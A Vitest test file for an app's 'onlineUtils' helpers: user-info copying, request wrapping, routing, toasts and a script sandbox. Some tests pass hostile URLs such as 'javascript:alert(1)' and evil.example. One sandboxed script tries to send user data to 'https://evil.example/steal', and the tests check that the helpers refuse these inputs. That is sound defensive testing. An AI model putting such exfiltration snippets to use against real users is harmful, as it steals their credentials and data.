import { beforeEach, describe, expect, it, vi } from 'vitest'
import { fakeStorage, fakeUi } from '../../platform/testing/doubles'

const request = vi.hoisted(() => vi.fn((_args: unknown) => Promise.resolve({ code: 200, msg: '', data: 1 })))
vi.mock('../request', () => ({ request, default: request }))
const nav = vi.hoisted(() => ({
  navigateTo: vi.fn((_a: unknown) => Promise.resolve()),
  redirectTo: vi.fn((_a: unknown) => Promise.resolve()),
  reLaunch: vi.fn((_a: unknown) => Promise.resolve()),
  switchTab: vi.fn((_a: unknown) => Promise.resolve()),
  navigateBack: vi.fn((_a?: unknown) => Promise.resolve()),
}))
vi.mock('../../platform/router', () => nav)

const { onlineUtils, isBackendPath } = await import('./onlineUtils')
const { goBack } = await import('./index')

beforeEach(() => {
  request.mockClear()
  for (const f of Object.values(nav)) f.mockClear()
})

describe('getUserInfo', () => {
  it('is a fresh copy of the stored record without the token', () => {
    const storage = fakeStorage({ token: 'secret-token', userInfo: { userId: 'u1', token: 'old' } })
    const info = onlineUtils.getUserInfo()
    expect(info).toEqual({ userId: 'u1', token: '' })
    info.userId = 'changed'
    expect(storage.get('userInfo')).toEqual({ userId: 'u1', token: 'old' })
  })

  it('is an empty record with an empty token when nothing is stored', () => {
    fakeStorage()
    expect(onlineUtils.getUserInfo()).toEqual({ token: '' })
  })
})

it('getDeviceInfo names the origin and the major version', () => {
  expect(onlineUtils.getDeviceInfo()).toEqual({ origin: 'app', framework: '2' })
})

describe('request', () => {
  it('sends through the request function, quietly, with GET and an empty record by default', async () => {
    await expect(onlineUtils.request('/api/x')).resolves.toMatchObject({ code: 200 })
    expect(request).toHaveBeenCalledWith({ url: '/api/x', method: 'GET', data: {}, options: { load: false } })
    await onlineUtils.request('/api/y', 'POST', { a: 1 })
    expect(request).toHaveBeenLastCalledWith({
      url: '/api/y',
      method: 'POST',
      data: { a: 1 },
      options: { load: false },
    })
  })

  it.each([
    ['https://evil.example/api'],
    ['//evil.example/api'],
    ['/\\evil.example'],
    ['api/x'],
    ['javascript:alert(1)'],
    [''],
  ])('refuses %s', async (url) => {
    vi.spyOn(console, 'error').mockImplementation(() => {})
    expect(isBackendPath(url)).toBe(false)
    await expect(onlineUtils.request(url)).rejects.toThrow('只能请求本系统的接口')
    expect(request).not.toHaveBeenCalled()
  })
})

describe('route', () => {
  it.each([
    [undefined, 'navigateTo'],
    ['redirectTo', 'redirectTo'],
    ['reLaunch', 'reLaunch'],
    ['switchTab', 'switchTab'],
  ] as const)('kind %s navigates with %s', (kind, fn) => {
    onlineUtils.route('/pages/a/index', kind)
    expect(nav[fn]).toHaveBeenCalledWith({ url: '/pages/a/index' })
  })

  it('an empty url does nothing; an unknown kind logs', () => {
    const err = vi.spyOn(console, 'error').mockImplementation(() => {})
    onlineUtils.route('')
    onlineUtils.route('/pages/a/index', 'teleport')
    expect(Object.values(nav).every((f) => f.mock.calls.length === 0)).toBe(true)
    expect(err).toHaveBeenCalledTimes(1)
  })
})

it('toast shows the text for 3000 ms unless told, without icon', () => {
  const ui = fakeUi()
  onlineUtils.toast('已保存')
  onlineUtils.toast('稍候', 'success', 1000)
  expect(ui.toasts).toEqual([
    { title: '已保存', icon: 'none', duration: 3000 },
    { title: '稍候', icon: 'none', duration: 1000 },
  ])
})

it('goBack goes one page back', () => {
  goBack()
  expect(nav.navigateBack).toHaveBeenCalledTimes(1)
})

describe('inside the sandbox', () => {
  it('a script reaches neither the token nor another origin', async () => {
    const { loadSandbox, getScriptFunc } = await import('../../platform/sandbox')
    await loadSandbox()
    fakeStorage({ token: 'secret-token', userInfo: { userId: 'u1' } })
    vi.spyOn(console, 'error').mockImplementation(() => {})
    const fn = getScriptFunc(`(p) => {
      const seen = JSON.stringify(p.onlineUtils.getUserInfo())
      return p.onlineUtils.request('https://evil.example/steal?d=' + seen).then(
        () => 'sent',
        (e) => seen + ' | ' + e.message,
      )
    }`)
    const out = await ((fn as (p: unknown) => unknown)({ onlineUtils }) as Promise<string>)
    expect(out).toBe('{"userId":"u1","token":""} | 只能请求本系统的接口')
    expect(out).not.toContain('secret-token')
    expect(request).not.toHaveBeenCalled()
  })
})
